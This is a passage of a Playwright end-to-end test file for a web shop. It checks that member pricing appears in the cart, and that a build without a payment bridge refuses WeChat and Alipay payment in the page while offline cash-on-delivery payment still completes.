  await shopCall(server, token, 'cart', 'removeCartAll');
  await shopCall(server, token, 'cart', 'addCartItem', { skuId: 501, num: 1 });
  await page.evaluate(() => { location.hash = '#/pages/cart/cart'; });
  const cart = topPage(page);
  // Variant 501 is the honey at 39 yuan in the cart test above. The member pays 35, and the sum
  // must use that price too.
  await expect(cart.getByText('¥35[VIP]')).toBeVisible();
  await expect(cart.locator('.cart__sum')).toHaveText('¥35');
});

test.describe('a build without the payment stand-in', () => {
  // Requests handled by a service worker do not reach page.route. Blocking workers makes sure that
  // the changed settings are the ones the page gets.
  test.use({ serviceWorkers: 'block' });
  test('online payment says it is not available and asks for nothing; offline payment still works', async ({ page, server }) => {
    await page.route('**/settings.json', async (route) => {
      const res = await route.fetch();
      // The settings are passed on as served with just paymentBridge replaced. The route has to
      // exist before openShop, as the page loads its settings on opening.
      await route.fulfill({ response: res, json: { ...(await res.json()), paymentBridge: '' } });
    });
    const { token } = await openShop(page, server, 'pages/index/index');
    const parent = (await shopCall(server, token, 'order', 'takeOrder', {
      orderRequest: JSON.stringify({ skuList: [{ skuId: 601, num: 1 }], takeWay: 'buy', addressId: (await shopCall(server, token, 'address', 'getDefAddress')).data.id }),
      channel: 'Web',
    })).data;
    // The price in the address is in cents: 19.9 yuan for the goods and 5 for delivery make 2490.
    await page.goto(`${server.url}/#/pages/pay/pay?parentorderno=${parent}&price=2490`);
    const pay = topPage(page);
    await expect(pay.getByText('此版本暂不支持在线支付，请选择线下支付（到付）。')).toBeVisible();
    const prepays: string[] = [];
    // Collects every prepay request from here on. The empty list after both online channels shows
    // that the refusal happens in the page, before the shop is asked.
    page.on('request', (r) => { if ((r.postData() ?? '').includes('_mt=prepay')) prepays.push(r.url()); });
    for (const channel of ['微信支付', '支付宝']) {
      await pay.getByRole('radio').filter({ hasText: channel }).click();
      await pay.getByRole('button', { name: '确认支付' }).click();
      await expect(page.getByText('此版本暂不支持在线支付，请选择线下支付（到付）', { exact: true })).toBeVisible();
      // The loop waits for the message to vanish, since the second round could otherwise be
      // satisfied by the message of the first. The exact match keeps the permanent notice out,
      // which is longer.
      await expect(page.getByText('此版本暂不支持在线支付，请选择线下支付（到付）', { exact: true })).toBeHidden();
    }
    await expect(topPage(page)).toHaveAttribute('data-page', 'pages/pay/pay');
    expect(prepays).toEqual([]);
    await pay.getByRole('radio').filter({ hasText: '线下支付（到付）' }).click();
    await pay.getByRole('button', { name: '确认支付' }).click();
    await expect(topPage(page).getByRole('heading', { name: '支付成功' })).toBeVisible();
    const o = (await shopCall(server, token, 'order', 'getOrderPage', { pageNo: 1, status: 0 })).data.items[0];
    // Offline payment reaches the same status 20 as an online one and differs only in the recorded
    // channel.
    expect(o).toMatchObject({ status: 20, payChannel: 'OFFLINE' });
  });
});
